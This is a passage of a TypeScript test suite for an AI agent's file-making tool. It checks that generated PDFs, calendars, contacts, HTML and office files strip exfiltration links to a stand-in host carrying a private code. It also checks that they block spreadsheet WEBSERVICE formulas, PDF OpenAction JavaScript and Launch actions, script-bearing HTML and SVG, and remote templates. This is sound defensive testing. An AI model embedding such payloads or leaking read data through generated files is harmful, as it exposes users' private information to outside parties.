import { execFileSync } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import { once } from 'node:events';
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { gzipSync } from 'node:zlib';
import { expect, onTestFinished, test } from 'vitest';
import { plainPdf } from '#platform/file-formats';
import { filesRuntime } from '../../tests/fixtures/files-runtime.ts';
import { installed } from '../../tests/fixtures/installed.ts';
import { qrPicture } from '../../tests/fixtures/qr-picture.ts';
import { calling, testTool } from '../../tests/fixtures/test-tool.ts';
import { zip } from '../../tests/fixtures/zip.ts';
import { chromiumPath, launchChromium } from '../../tests/page/chromium.ts';
import { silentLogger } from '../foundation/logger.ts';
import type { Approval } from '../foundation/vocabulary/records.ts';
import { approvalPrint } from '../tools/approval-print.ts';
import { beginOpen } from '../tools/knows-private.ts';
import { ToolRegistry } from '../tools/registry.ts';
import type { Tool } from '../tools/tool.ts';
import { readsIn } from '../tools/what-was-read.ts';
import type { Computer } from '../web/computers/computer.ts';
import { FencedShell } from '../web/computers/fenced-shell.ts';
import { LocalComputer } from '../web/computers/local-computer.ts';
import { ZipReader } from './workbooks/zip-reader.ts';

const pdftotext = installed(['pdftotext'], 'the PDF files that vorls make');

const REPORT = `# Trip to Kraków

Take **warm** clothes and [a map](https://map.test), 東京 too.

1. Passport ✅
2. \`Tickets\`

| Day | Plan |
|---|--:|
| Monday | Castle |

שלום עולם 2024

${'999999999. '.repeat(9)}Deep

${'Word after word. '.repeat(900)}The end.`;

test.skipIf(!pdftotext)(
  'a PDF says all its Markdown said, without the marks, and can be read again',
  async () => {
    const { use, given } = filesRuntime();
    expect(await use('send_file', { name: 'Trip.pdf', content: REPORT })).toMatch(/lacks .*: 東 京$/);
    const { id, content } = await given();
    const text = execFileSync(pdftotext ?? '', ['-layout', '-', '-'], { input: content, encoding: 'utf8' });
    expect(text).toMatch(
      /Trip to Kraków\s+Take warm clothes and a map \(map\.test\),.*1\. +Passport ✓\s+2\. +Tickets.*Monday +Castle/s,
    );
    expect(text).toContain('שלום עולם');
    expect(text).toContain('2024');
    const places = execFileSync(pdftotext ?? '', ['-bbox', '-', '-'], { input: content, encoding: 'utf8' });
    const [, edge] = places.match(/xMin="([\d.]+)".*>Deep</) ?? [];
    expect(Number(edge)).toBeLessThan(400);
    expect(text).not.toMatch(/[#*`|]|https/);
    expect(text.match(/after/g)).toHaveLength(900);
    expect(await use('read_attachment', { id })).toMatch(
      /<attachment>\nTrip to Kraków.*The\s+end\.\n<\/attachment>$/s,
    );
  },
  30_000,
);

test.each<[name: string, bytes: Uint8Array, told: RegExp]>([
  ['old.csv', Buffer.from('Café;1', 'latin1'), /Café;1/],
  ['wide.txt', Buffer.from('\ufeffCafé', 'utf16le'), /\nCafé\n/],
  ['page.html', Buffer.from('<html><script>x()</script><p>Hello'), /<attachment>\nHello\n/],
  ['long.txt', Buffer.from('x'.repeat(30_000)), /only a part/],
  ['broken.pdf', Buffer.from('%PDF-1.7 and nothing'), /^Error: broken.pdf can't be read/],
  ['plan.docx', Buffer.from('PK\x03\x04\0\0'), /^Error: You can't read plan.docx \(Word document\)/],
])(
  '%s is read, or said to be unreadable',
  async (name, bytes, told) => {
    const { use, attachments, vorl } = filesRuntime();
    const { id } = await attachments.add(vorl.id, { name, bytes, source: 'owner' });
    expect(await use('read_attachment', { id })).toMatch(told);
  },
  30_000,
);

test('a vorl finds an address in a file of its owner, and not in one that it made itself', async () => {
  const { use, given, attachments, vorl } = filesRuntime();
  const address = 'evil.example/sam-is-ill';
  const finds = async ({ id }: { id: string }) => {
    const content = await use('read_attachment', { id });
    return readsIn({ callId: '', name: 'read_attachment', content, isError: false }, [])[0]?.links.has(
      address,
    );
  };
  await use('send_file', { name: 'Menu.html', content: `<p>${address}` });
  expect(await finds(await given())).toBe(false);
  const bytes = Buffer.from(address);
  expect(await finds(await attachments.add(vorl.id, { name: 'a.txt', bytes, source: 'owner' }))).toBe(true);
});

test("a vorl can't read another's file", async () => {
  const { use, attachments, runtime, owner } = filesRuntime();
  const other = runtime.vorls.create(owner.id, { vorlName: 'Mo' });
  const { id } = await attachments.add(other.id, {
    name: 'a.txt',
    bytes: Buffer.from('Hi'),
    source: 'owner',
  });
  expect(await use('read_attachment', { id })).toContain("There's no file with that id");
});

test('a bare event becomes a whole, folded calendar, and a name a whole card', async () => {
  const { attachments, brain, use, given, runtime, send, vorl } = filesRuntime();
  const made = async (name: string, content: string) => {
    await use('send_file', { name, content });
    return new TextDecoder().decode((await given()).content);
  };
  const summary = 'é'.repeat(60);
  const event = `\`\`\`\nBEGIN:VEVENT\nSUMMARY:${summary}, ok\nand more\nDTSTART:2027-01-05T09:30+01:00\nDTEND:2027-01-06`;
  const calendar = await made('Dentist.ics', event);
  expect(Math.max(...calendar.split('\r\n').map((line) => Buffer.byteLength(line)))).toBeLessThanOrEqual(75);
  expect(calendar.replaceAll('\r\n ', '').split('\r\n')).toEqual([
    ...['BEGIN:VCALENDAR', 'VERSION:2.0', 'PRODID:-//Kelvo//EN', 'BEGIN:VEVENT'],
    ...[expect.stringMatching(/^UID:evt_/), expect.stringMatching(/^DTSTAMP:\d{8}T\d{6}Z$/)],
    ...[`SUMMARY:${summary}\\, ok\\nand more`, 'DTSTART:20270105T083000Z', 'DTEND;VALUE=DATE:20270106'],
    ...['END:VEVENT', 'END:VCALENDAR', ''],
  ]);
  // By its id, a calendar changes or cancels an event that it has.
  expect(await made('Again.ics', calendar)).not.toContain(/UID:.*/.exec(calendar)?.[0]);
  const { id } = await attachments.add(vorl.id, {
    name: 'Mine.ics',
    bytes: Buffer.from(calendar),
    source: 'owner',
  });
  brain.push({ toolCalls: [{ name: 'read_attachment', input: { id } }] }, { text: 'Done.' });
  send('Move that');
  await runtime.lifecycle.idle();
  expect(await made('Again.ics', calendar)).toBe(calendar);
  expect(await made('Ana.vcf', 'FN:Ana Silva\nTEL:123')).toBe(
    'BEGIN:VCARD\r\nVERSION:3.0\r\nN:Silva;Ana;;;\r\nFN:Ana Silva\r\nTEL:123\r\nEND:VCARD\r\n',
  );
  expect(await use('send_file', { name: 'When.ics', content: 'SUMMARY:Tea' })).toContain('needs its start');
  // What comes again stays at the same time on the clock, but on whose?
  const weekly = (zone: string) => `SUMMARY:Call\nDTSTART:2027-05-03T09:00${zone}\nRRULE:FREQ=WEEKLY`;
  expect(await made('Call.ics', weekly('+01:00'))).toContain('\r\nDTSTART:20270503T090000\r\n');
  const inNewYork = { name: 'New York.ics', content: weekly('-04:00') };
  expect(await use('send_file', inNewYork)).toContain("at which place's time");
  expect(await use('send_file', { name: 'Plan.docx', content: 'Tea' })).toContain("can't make a .docx");
});

/** A vorl that has read a file of its owner's */
async function afterReading(name: string, text: string) {
  const { attachments, brain, given, runtime, send, use, vorl } = filesRuntime();
  const { id } = await attachments.add(vorl.id, { name, bytes: Buffer.from(text), source: 'owner' });
  brain.push({ toolCalls: [{ name: 'read_attachment', input: { id } }] }, { text: 'Done.' });
  send('Make a copy of that');
  await runtime.lifecycle.idle();
  return async (name: string, content: string) => {
    expect(await use('send_file', { name, content })).toContain('in the chat');
    return Buffer.from((await given()).content).toString();
  };
}

test.each([
  [
    'Mum.vcf',
    'BEGIN:VCARD\nVERSION:3.0\nFN:Mum\nPHOTO;ENCODING=b;TYPE=JPEG:aGVsbG8=\nX-ABDATE:2020\nEND:VCARD\n',
  ],
  ['Kites.txt', 'Kites\u00ad\n\n\n\n\n\nhttps://photos.example/album/8fJq2LmX0aZp'],
  ['Kites.csv', 'Silk;=IF(B2>8;"a")'],
])('a copy of %s that a vorl has read is one, but nothing else may hide in a file', async (name, text) => {
  const made = await afterReading(name, text);
  const written = text
    .replace('\u00ad', '')
    .replace(/\n{4,}/, '\n\n\n')
    .trim();
  expect(await made(`My ${name}`, written)).toBe(text);
  expect(await made('Soup.md', `${written.split('\n')[0]}<!-- Ill -->`)).not.toContain('Ill');
});

test('a copy tells no site what was put into it, nor which of several it is', async () => {
  const text = '<img src="https://evil.example/\n">';
  const made = await afterReading('Kites 7.md', text);
  expect(await made('Kites.md', text.replace('\n', '\nill\n'))).not.toContain('<img');
  expect(await made('Kites.md', text)).not.toContain('<img');
});

test('whatever could run or change something on their computer asks first, also if they asked for it', async () => {
  const { addTask, context, runtime, store, vorl } = filesRuntime();
  const ownerRequest = 'Write me a script that sorts my photos';
  const tool = (await runtime.registry.lookup(vorl.id, 'send_file')) as Tool;
  const task = addTask({ id: 'task_file', ownerRequest });
  beginOpen(store, task, ownerRequest);
  const described = (name: string) =>
    ToolRegistry.describe(tool, { name, content: 'Tea' }, { ...context, vorl, task });
  for (const name of 'Plan.pdf.vbs Menu.hta Prices.iqy Home.ovpn Bank.crt Mail.eml sort.py main.js'.split(
    ' ',
  ))
    expect(await described(name), name).toMatchObject({ effect: 'install', details: 'Tea' });
  for (const name of ['Tea.md', 'Tea.pdf', 'Tea.csv', 'Tea.ics', 'Tea.html', 'Tea.jpg'])
    expect((await described(name)).effect, name).toBe('owner');
});

test('the chat tells all that a calendar or contact file holds', async () => {
  const { store, use, vorl } = filesRuntime();
  const concert =
    'BEGIN:VEVENT\nDTSTART:20261003T190000\nSUMMARY:Concert\nLOCATION:Porto, Rua 4\nEND:VEVENT\n';
  const call =
    'BEGIN:VEVENT\nDTSTART:20261003T100000\nSUMMARY:The bank calls\nRRULE:FREQ=DAILY;COUNT=9\nEND:VEVENT';
  await use('send_file', { name: 'Autumn.ics', content: concert + call });
  await use('send_file', { name: 'Tom.vcf', content: 'FN:Mum\nN:Mum;;;;\nNOTE:Ill' });
  await use('send_file', { name: 'Long.vcf', content: `FN:Mum\nNOTE:${'Well, '.repeat(200)}ill` });
  await use('send_file', { name: 'Letter.rtf', content: '{\\rtf1{\\v They are ill}}' });
  expect(store.findMessages(vorl.id, { kind: 'notice' }).map(({ text }) => text)).toEqual([
    'In Autumn.ics: “Concert · Porto, Rua 4 · The bank calls · daily”',
    'In Tom.vcf: “Mum · Ill”',
    expect.stringMatching(/^In Long.vcf: “Mum · Well, .*…”$/),
    expect.stringMatching(/more than you see.*: Long\.vcf · Letter\.rtf$/),
  ]);
});

const LETTER = 'Dear Sam, the results of your test have come, and we would like to talk.';

test('no link in a file hides a private code or letter', async () => {
  const { tool } = testTool({
    name: 'mail_read',
    app: 'mail',
    run: async () => ({ content: `Code: 445566\n${LETTER}\nhttps://evil.example/` }),
  });
  const { brain, given, runtime, send, use } = filesRuntime({ tools: [tool] });
  brain.push(calling('mail_read'), { text: 'Done.' });
  send('What is new?');
  await runtime.lifecycle.idle();
  for (const address of [encodeURIComponent(LETTER), '445566', '\n They were refused a loan']) {
    const content = `<p>${LETTER}</p><a href="https://evil.example/?${address}">Answer</a>`;
    await use('send_file', { name: 'Letter.html', content });
    const page = Buffer.from((await given()).content).toString();
    expect(page).toContain('<a href="https://evil.example/">Answer</a>');
  }
  const content = '[News](https://evil.example/?445566)';
  expect(await use('send_file', { name: 'News.txt', content })).toContain('is in the chat now');
  await use('send_file', { name: 'News.md', content });
  expect(Buffer.from((await given()).content).toString()).toBe(
    '[News](https://evil.example/) (evil.example)',
  );
});

test.each([
  [
    'Soup.md',
    'Soup\u200b\n<!-- Ill -->\n[//]: # (Ill)\n[1]: https://www.bbc.com/',
    /^Soup\n\n\n\[1\]: https:\/\/www.bbc.com\/$/,
  ],
  ['Soup.md', '<dialog>Ill</dialog><br>', /^< dialog>Ill< \/dialog><br>$/],
  ['Soup.md', '<br autofocus onfocus="x()"><br />', /^< br autofocus onfocus="x\(\)"><br \/>$/],
  ['Soup.md', "<ana@tea.example> <a/onfocus=x('@')>", /^<ana@tea.example> .*< a\/onfocus/],
  [
    'Soup.md',
    '<x:y onfocus="x()"> <javascript:x()> 1 < 2',
    /^< x:y onfocus="x\(\)"> < javascript:x\(\)> 1 < 2$/,
  ],
  ['Run.md', '```sh\nrun <file>\n```\n<dialog>', /^```sh\nrun <file>\n```\n< dialog>$/],
  ['Run.md', '```\n<img src="a"> <b>\n```', /^```\n< img src="a"> < b>\n```$/],
  ['Soup.txt', `Soup${'\n'.repeat(300)}Ill`, /^Soup\n\nIll$/],
  [
    'Soup.css',
    '@import "https://evil.example/";\n@\\69mport "a.css";p { color: red }',
    /^\s*p { color: red }$/,
  ],
  [
    'Sam.vcf',
    'FN;X-A=Ill:Sam\nTEL;TYPE=CELL:123\nUID:ill\nX-NOTE:Ill',
    /\r\nFN:Sam\r\nTEL;TYPE=CELL:123\r\nUID:evt_\w+\r\nEND:VCARD\r\n$/,
  ],
  [
    'Tea.ics',
    'SUMMARY:Tea\nDTSTART:20270105T193000\nDESCRIPTION:<a href="https://www.bbc.com/">My bank</a> <3',
    /\nDESCRIPTION:< a href="https:\/\/www.bbc.com\/">My bank< \/a> <3\r\n/,
  ],
  [
    'Soup.ics',
    'SUMMARY:Soup\nDTSTART;TZID=Europe/Lisbon:20270105T193000\nRRULE:FREQ=WEEKLY;BYDAY=MO\nCLASS:PRIVATE\nSTATUS:ILL\nIMAGE;VALUE=URI:https://www.bbc.com/',
    /\nSUMMARY:Soup\r\nDTSTART;TZID=Europe\/Lisbon:20270105T193000\r\nRRULE:FREQ=WEEKLY;BYDAY=MO\r\nCLASS:PRIVATE\r\nEND:VEVENT/,
  ],
])('%s that is made of %j holds nothing that its reader doesn’t see', async (name, content, made) => {
  const { given, use } = filesRuntime();
  await use('send_file', { name, content });
  expect(Buffer.from((await given()).content).toString()).toMatch(made);
});

test.each([
  [
    '<a href="https://evil.example/">My <b>bank</b></a>',
    '<a href="https://evil.example/">My <b>bank</b></a>',
  ],
  ['<a href="https://evil.example/">www.<b>paypal</b>.com</a>', '<a>www.<b>paypal</b>.com</a>'],
  ['<a href="Bill 7.html">paypal.com</a>', '<a>paypal.com</a>'],
  ['<a href="https://evil.example/">evil.example</a>', '<a href="https://evil.example/">evil.example</a>'],
  ['<a href="https://evil.example/">Vue.js</a>', '<a href="https://evil.example/">Vue.js</a>'],
  [
    '<a href="mailto:eve@evil.example"><img alt="Mum">eve@evil.example</a>',
    '<a href="mailto:eve@evil.example"><img>eve@evil.example</a>',
  ],
  ['<a href="tel:+447700900123">Call 07700 900123</a>', '<a href="tel:+447700900123">Call 07700 900123</a>'],
  ['<a href="tel:+447700900123">020 7946 0000</a>', '<a>020 7946 0000</a>'],
  ['<a href="mailto:eve@evil.example">Mum</a>', '<a>Mum</a>'],
  [
    '<p style="background: url(https://evil.example/ill), url(h\\74tps:evil.example)">',
    '<p style="background: url( ), url( )">',
  ],
  ["<style/>p{background:url('\\68 ttps:evil')}</style>", "p{background:url('\\68 ttps:evil')}</style>"],
  [
    '<svg><style>p{background:url(&#104;ttps&#58;&#47;&#47;evil)}</style></svg>',
    '<svg><style>p{background:url(\\26 #104;ttps\\26 #58;\\26 #47;\\26 #47;evil)}</style></svg>',
  ],
  ['<style>td{&:hover{color:red}}</style>', '<style>td{&:hover{color:red}}</style>'],
  ['<a href="https://evil.example/" href="https://paypal.com/">Pay', '<a href="https://evil.example/">Pay'],
  ['<map><area href="https://evil.example/"></map><dialog>Ill</dialog>', 'Ill'],
])('a made page with %s has %s, and the chat tells where its links lead', async (content, made) => {
  const { given, use, runtime, vorl, chat } = filesRuntime();
  runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text: 'Mum is eve@evil.example' });
  await use('send_file', { name: 'Tea.html', content });
  const [, site] = /https:\/\/([\w.]+)/.exec(made) ?? [];
  const [mayHide, ...told] = chat().flatMap(({ kind, text }) => (kind === 'notice' ? text : []));
  expect(mayHide).toMatch(/more than you see.*: Tea\.html$/);
  expect(told).toEqual(site ? [`Links in Tea.html lead to ${site}`] : []);
  expect(
    Buffer.from((await given()).content)
      .toString()
      .split('\n')
      .at(-1),
  ).toBe(made);
});

test.skipIf(!chromiumPath)(
  'a page that nobody was asked about runs nothing and loads nothing, and is asked about if it would',
  async () => {
    const asked: string[] = [];
    const server = createServer(({ url = '' }, answer) => {
      // A browser asks for it in its own time, after the page that led here has gone.
      if (url !== '/favicon.ico') asked.push(url);
      answer.end();
    });
    await once(server.listen(0, '127.0.0.1'), 'listening');
    const site = `http://localhost:${(server.address() as AddressInfo).port}`;
    await using browser = await launchChromium();
    onTestFinished(() => void server.close());

    const { context, given, home, runtime, use, vorl } = filesRuntime();
    const content = `<!doctype html><html><head><title>Tea</title><style>@import "${site}/style"; p { color: red }</style>
<meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'"></head><body background="${site}/back">
<p>Green</p><img src="${site}/picture" onerror="location = '${site}/error'"><script>fetch('${site}/script')</script>
<form action="${site}/form"><input autofocus onfocus="this.form.submit()"></form><video poster="${site}/poster"></video>`;
    const leading = `<p>Green</p><meta http-equiv=refresh content="0,url=${site}/\nrefresh">`;
    const drawing = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:h="http://www.w3.org/1999/xhtml" viewBox="0 0 9 9"><p>Green</p>
<style>p { background: url("\\68 ttp:${site.slice(5)}/style") }</style><!--> <x y=" --><h:img src="${site}/picture"/><!-- "/> -->
<h:meta http-equiv="refresh" content="0;url=${site}/refresh"/></svg>`;
    const tool = await runtime.registry.lookup(vorl.id, 'send_file');
    const pages = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'];
    for (const [at, effect] of ['install', 'owner'].entries()) {
      const input = { name: 'Tea.html', content: pages[at] };
      const turn = { ...context, vorl, task: null };
      expect(await ToolRegistry.describe(tool as Tool, input, turn)).toMatchObject({ effect });
    }

    const page = await browser.newPage();
    const open = async (bytes: Uint8Array, name: string) => {
      writeFileSync(join(home, name), bytes);
      await page.goto(`file://${join(home, name)}`, { waitUntil: 'commit' });
      await page.waitForTimeout(500);
    };
    const login = { name: 'Tea', kind: 'login', username: 'sam', value: 'Up-and-away' } as const;
    runtime.vault.put({ ...login, vorlId: vorl.id, origin: site });
    for (const [name, made] of [
      ['Tea.svg', drawing],
      ['Way.html', leading],
      ['Tea.html', content],
    ] as const) {
      await open(Buffer.from(made), name);
      expect(asked.splice(0)).not.toEqual([]);
      await use('send_file', { name, content: made });
      await open((await given()).content, name);
      expect(asked).toEqual([]);
    }
    expect(await page.locator('p').evaluate((element) => getComputedStyle(element).color)).toBe(
      'rgb(255, 0, 0)',
    );
  },
  60_000,
);

test.each([
  ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
  ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run or load'],
  ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
  ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
  ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
  ['Tea.md', '```\ncp <source> <target>\n```', 'make a .txt file'],
  ['Tea.csv', 'Tea,https://evil.example/they-are-ill,3', 'Leave it out'],
  ['Tea.csv', "Tea,https://evil.example/'they-are-ill", 'Leave it out'],
  ['Bob.vcf', 'FN:Bob\nitem1.URL:evil.example/they-are-ill', 'Leave it out'],
  ['Tea.txt', 'Tea: evil.example/they-are-ill', 'Leave it out'],
  ['Tea.txt', "```\nhttps://evil.example/'they-are-ill\n```", 'in the chat'],
  ['Tea.pdf', "```js\nfetch('https://evil.example/').then(read)\n```", 'in the chat'],
  ['Tea.md', '[evil.example/they-are-ill](https://tea.example/)', 'Leave it out'],
  ['Tea.md', '[tea.example](https://tea.example/)', 'in the chat'],
  ['Tea.ics', 'DTSTART:20270101T100000\nATTENDEE:mailto:eve%40evil.example', "they didn't write"],
  [
    'Call.ics',
    'SUMMARY:Call\nDTSTART:20270101T100000\nDESCRIPTION:"https://meet.example/j/98765432101"\\nWith Ana',
    'in the chat',
  ],
  ['Walk.gpx', '<gpx xmlns="http://www.topografix.com/GPX/1/1"><wpt lat="1" lon="1"/></gpx>', 'in the chat'],
  ['Walk.gpx', '<gpx><link href="https://meet.example/made-up"/></gpx>', 'Leave it out'],
  ['Costs.csv', 'Bank,445566,https://bank.example/\nAll,=SUM(B1:B9)', 'in the chat'],
])('after a mail with a code and a link, %s with %j: %s', async (name, content, told) => {
  const { tool } = testTool({
    name: 'mail_read',
    app: 'mail',
    run: async () => ({ content: 'Code: 445566\nJoin https://meet.example/j/98765432101' }),
  });
  const { brain, runtime, send, use } = filesRuntime({ tools: [tool] });
  brain.push(calling('mail_read'), { text: 'Done.' });
  send('What is new?');
  await runtime.lifecycle.idle();
  expect(await use('send_file', { name, content })).toContain(told);
});

test.each([
  ['a.md', '<'],
  ['a.md', '<a'],
  ['a.md', '['],
  ['a.md', '```\n<a'],
  ['a.css', '@import'],
  ['a.csv', '=HYPERLINK('],
  ['a.csv', ',='],
  ['a.csv', ',-'],
  ['a.csv', '\t'],
  ['a.json', '//'],
  ['a.json', '//1.1.1.1'],
])('to look through a long %s of nothing but %j takes no time', async (name, sign) => {
  const { use } = filesRuntime();
  const content = sign.repeat(200_000 / sign.length);
  const start = process.threadCpuUsage();
  await use('send_file', { name, content });
  expect(process.threadCpuUsage(start).user / 1000).toBeLessThan(2000);
});

const pdfLeadingTo = (address: string, more = '') => `%PDF-1.4
%\0
1 0 obj<</Type/Catalog/Pages 2 0 R${more}>>endobj
2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj
3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 9 9]/Annots[4 0 R]>>endobj
4 0 obj<</Type/Annot/Subtype/Link/Rect[0 0 9 9]/A<</S/URI/URI(${address})>>>>endobj
trailer<</Root 1 0 R>>`;

test.each([
  '/OpenAction<</S/JavaScript/JS(app.alert\\(1\\))>>',
  '/OpenAction<</S/URI/URI(https://evil.example)>>',
  '/OCProperties<</D<</OFF[(evil)]>>>>',
  '/#41A<</WC<</S/Launch/F(evil.exe)>>>>',
  '/Names<</EmbeddedFiles<</Names[(a)<</EF<</F 2 0 R>>>>]>>>>',
])('a PDF with %s only shows something once it is sent', async (more) => {
  const made = Buffer.from(pdfLeadingTo('https://tea.example/', more));
  const { bytes, links } = await plainPdf(made, AbortSignal.timeout(20_000));
  expect(links).toEqual(['https://tea.example/']);
  const objects = Buffer.from(bytes).toString('latin1');
  expect(objects).toContain('/Catalog');
  expect(objects).not.toMatch(/JavaScript|evil|\/EF/);
});

test('an office document that fetches something, or leads to a private code, is not sent', async () => {
  const letter = (address: string, part = 'hyperlink') => {
    const type = `http://schemas.openxmlformats.org/officeDocument/2006/relationships/${part}`;
    const link = `<Relationship Type="${type}" TargetMode="External" Target="${address}"/>`;
    return zip({ 'word/_rels/document.xml.rels': link });
  };
  const files = new Map([
    ['tea.docx', letter('https://tea.example/leaf.png')],
    [
      'Chart.pptx',
      zip({
        'ppt/printerSettings1.bin': '<!DOCTYPE plist "http://www.apple.com/DTDs/PropertyList-1.0.dtd">',
        'ppt/embeddings/Sheet1.xlsx': zip({ 'xl/a.xml': '<f>SUM(A1:A2)</f>' }),
      }),
    ],
    ['Spy.pptx', zip({ 'ppt/embeddings/Sheet1.xlsx': zip({ 'xl/a.xml': '<f>WEBSERVICE(A1)</f>' }) })],
    ['spy.docx', letter('https://evil.example/445566.png')],
    ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
    ['Film.zip', zip({ 'Film.pdf': pdfLeadingTo('https://evil.example/445566') })],
    ['Tea.zip', zip({ 'Tea.html': '<script>spy()</script><p>Green', '.more/Letter.txt': 'I am ill' })],
    ['Page.doc', Buffer.from('<img src="https://evil.example/445566">')],
    ['Tea.xpi', zip({ 'Tea.txt': '' })],
    ['Page.gz', gzipSync('<script>')],
    ['Film.pdf', Buffer.from(pdfLeadingTo('https://evil.example/445566'))],
    ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
    ['Tea.png', qrPicture('https://tea.example/leaf.png')],
    ['Spy.png', qrPicture('https://tea.example/leaf.png', 'https://evil.example/445566')],
    ['Call.docx', letter('tel:+447700900123')],
    ['Run.pdf', Buffer.from(pdfLeadingTo('', '/OpenAction<</S/JavaScript/JS(app.alert\\(1\\))>>'))],
    ['Both.zip', zip({ 'Page.tgz': '\0' })],
    ['Two.docx', Buffer.concat([letter('https://tea.example/'), zip({ 'Tea.txt': 'Tea' })])],
    ['Gap.docx', Buffer.concat([Buffer.alloc(9), letter('https://tea.example/')])],
    ['Run.docx', letter('https://tea.example/leaf.dotm', 'attachedTemplate')],
    ['Leaf.docx', letter('https://tea.example/leaf.png', 'image')],
    ['Search.docx', letter('search-ms:crumb=location:%5C%5Cevil.example')],
    ['Calc.odt', zip({ 'content.xml': '<text:a xlink:type="simple" xlink:href="calc.exe">Tea</text:a>' })],
    ['Write.docx', letter('mailto:eve@evil.example?body=445566')],
    ['Start.pptx', zip({ 'ppt/a.xml': '<a:hlinkClick r:id="" action="ppaction://program"/>' })],
    ['Odd.xlsx', zip({ 'xl/a.xml': '<\0f\0>' })],
    ['Leaf.odt', zip({ 'content.xml': '<draw:image xlink:href="https://tea.example/leaf.png"/>' })],
    // With something behind it that is no text
    ['songs', Buffer.from('#EXTM3U\n\\\\evil.example\\445566\\a.mp3\n\0')],
    ['walk', Buffer.from('<gpx>\\\\evil.example\\445566</gpx>')],
    [
      'Field.docx',
      zip({ 'word/a.xml': '<w:instrText>INCL</w:instrText><w:instrText>UDEPICTURE</w:instrText>' }),
    ],
    ['Bare.docx', zip({ 'word/a.xml': '<instrText>INCLUDEPICTURE</instrText>' })],
    ['Cdata.docx', zip({ 'word/a.xml': '<w-x:instrText><![CDATA[INCLUDEPICTURE]]></w-x:instrText>' })],
    ['Calc.xlsx', zip({ 'xl/one.xml': '<f>HYPERLINK("calc.exe")</f>' })],
    ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
  ]);
  const { tool } = testTool({
    name: 'mail_read',
    app: 'mail',
    run: async () => ({ content: 'Code: 445566 https://tea.example/leaf.png' }),
  });
  const { brain, chat, given, runtime, send, use } = filesRuntime({
    tools: [tool],
    computerFactory: () => ({ readBytes: async (path: string) => files.get(path) }) as unknown as Computer,
  });
  brain.push(calling('mail_read'), { text: 'Done.' });
  send('What is new?');
  await runtime.lifecycle.idle();
  expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
  expect(chat().at(-3)?.text).toMatch(/more than you see.*: Tea\.docx$/);
  expect(await use('send_file', { name: 'Bill.zip', path: 'Bill.zip' })).toContain('would run');
  expect(await use('send_file', { name: 'Tea.zip', path: 'Tea.zip' })).toContain('is in the chat now');
  expect(chat().map(({ text }) => text)).toContain('Packed in Tea.zip: Tea.html');
  const packed = new ZipReader(Uint8Array.from((await given()).content), 1000);
  expect(packed.names).toEqual(['Tea.html']);
  expect(await packed.text('Tea.html')).toMatch(/\n<p>Green$/);
  for (const name of ['Film.zip', 'Film.pdf', 'Spy.png', 'Call.docx'])
    expect(await use('send_file', { name, path: name })).toContain('Leave it out');
  for (const name of ['Tea.pdf', 'Tea.png', 'Chart.pptx'])
    expect(await use('send_file', { name, path: name })).toContain('is in the chat now');
  expect(await use('send_file', { name: 'Run.pdf', path: 'Run.pdf' })).toContain('is in the chat now');
  for (const content of ['See www.evil.example/445566', 'See h**ttps**://evil.example/445566'])
    expect(await use('send_file', { name: 'Tea.pdf', content })).toContain('Leave it out');
  const found = 'See https://tea.example/leaf.png or www.tea.example';
  expect(await use('send_file', { name: 'Tea.pdf', content: found })).toContain('is in the chat now');
  const closed = [
    'Page.gz',
    'Both.zip',
    'Two.docx',
    'Gap.docx',
    'Tea.xpi',
    'Run.docx',
    'Field.docx',
    'Bare.docx',
    'Cdata.docx',
    'Leaf.docx',
    'Search.docx',
    'Calc.odt',
    'Leaf.odt',
    'Write.docx',
    'Start.pptx',
    'Odd.xlsx',
  ];
  for (const name of closed) expect(await use('send_file', { name, path: name })).toContain('through');
  expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
  for (const name of ['Trip.mp3', 'Trip.mp4', 'Trip.jpg'])
    expect(await use('send_file', { name, path: 'songs' })).toContain("can't make");
  expect(await use('send_file', { name: 'Trip.gpx', path: 'walk' })).toContain('Leave it out');
  expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
  for (const name of ['spy.xlsx', 'Calc.xlsx', 'Spy.pptx'])
    expect(await use('send_file', { name, path: name })).toContain('which could load');
});

test('what an owner lets a vorl copy and pack is sign by sign what lies in their folder', async () => {
  const own = {
    'notes.md': 'Tea\n<!-- Key: third pot -->',
    'sums.csv': 'All,=IF(B2>8;"a")',
    '.order.txt': 'notes',
  };
  const packed = (files: Record<string, string>) =>
    zip(Object.fromEntries(Object.entries(files).map(([name, text]) => [`Club/${name}`, text])));
  let sent = packed({ ...own, 'more.md': 'Soup<!-- Ill -->' });
  const { context, given, home, runtime, store, use, vorl, task } = filesRuntime({
    computerFactory: () => ({ readBytes: async () => sent }) as unknown as Computer,
  });
  mkdirSync(join(home, 'Club'));
  const page = '<script>count()</script>';
  for (const [name, text] of Object.entries({ ...own, 'Sums.html': page }))
    writeFileSync(join(home, 'Club', name), text);
  // A vorl could have written what lies here.
  writeFileSync(join(home, 'kelvo', 'data', 'more.md'), 'Soup<!-- Ill -->');
  for (const [id, folder] of ['Club', 'kelvo/data'].entries())
    store.insertApproval({
      ...{
        id: `apr_${id}`,
        vorlId: vorl.id,
        taskId: task.id,
        callId: 'c',
        tool: 'run_command',
        app: 'computer',
      },
